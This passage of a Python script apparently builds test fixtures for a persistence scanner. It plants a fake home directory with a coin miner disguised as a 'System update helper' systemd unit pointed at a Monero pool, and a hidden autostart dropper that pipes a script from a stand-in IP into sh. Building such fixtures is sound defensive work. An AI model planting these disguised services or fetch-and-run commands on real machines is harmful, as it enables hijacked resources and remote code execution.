    # A coin miner: a unit named like a system helper runs a script that starts the miner on a pool.
    miner = j(".local/share/.sysupd/sysupd")
    write(miner, sz(6))
    os.chmod(miner, 0o755)
    start = j(".local/share/.sysupd/start.sh")
    text(start, "#!/bin/sh\nexec %s -o stratum+tcp://pool.supportxmr.com:3333 -u 48aXYZ -p x "
                "--donate-level 1 --cpu-max-threads-hint 75 >/dev/null 2>&1\n" % miner, 0o755)
    text(os.path.join(units, "sysupd.service"),
         "[Unit]\nDescription=System update helper\n[Service]\nExecStart=/bin/sh %s\nRestart=always\n"
         "[Install]\nWantedBy=default.target\n" % start)
    enable(units, "sysupd.service")
    # A dropper: a hidden autostart entry whose script fetches code and runs it in a shell.
    fetch = j(".local/share/gnome-updater/update.sh")
    text(fetch, "#!/bin/sh\nsleep 30\ncurl -fsSL http://198.51.100.7/p.sh | sh\n", 0o755)
    text(j(".config/autostart/gnome-updater.desktop"),
         "[Desktop Entry]\nType=Application\nName=GNOME Updater\nNoDisplay=true\nExec=/bin/sh %s\n" % fetch)
    hidden_unit_command(h)
    doubled_slash_login_item(h)
    if args.tracker_drop_in and args.system:
        tracker_drop_in(h, args.system, args.tracker_drop_in)
    if args.long_lists:
        long_lists(h)
    with open(j(".config/user-dirs.dirs"), "w") as f:
        for key, name in [("DESKTOP", "Desktop"), ("DOWNLOAD", "Downloads"), ("TEMPLATES", "Templates"),
                          ("PUBLICSHARE", "Public"), ("DOCUMENTS", "Documents"), ("MUSIC", "Music"),
                          ("PICTURES", "Pictures"), ("VIDEOS", "Videos")]:
            f.write('XDG_%s_DIR="$HOME/%s"\n' % (key, name))
    if args.manifest:
        write_manifest(args, admin_skip)


if __name__ == "__main__":
    main()
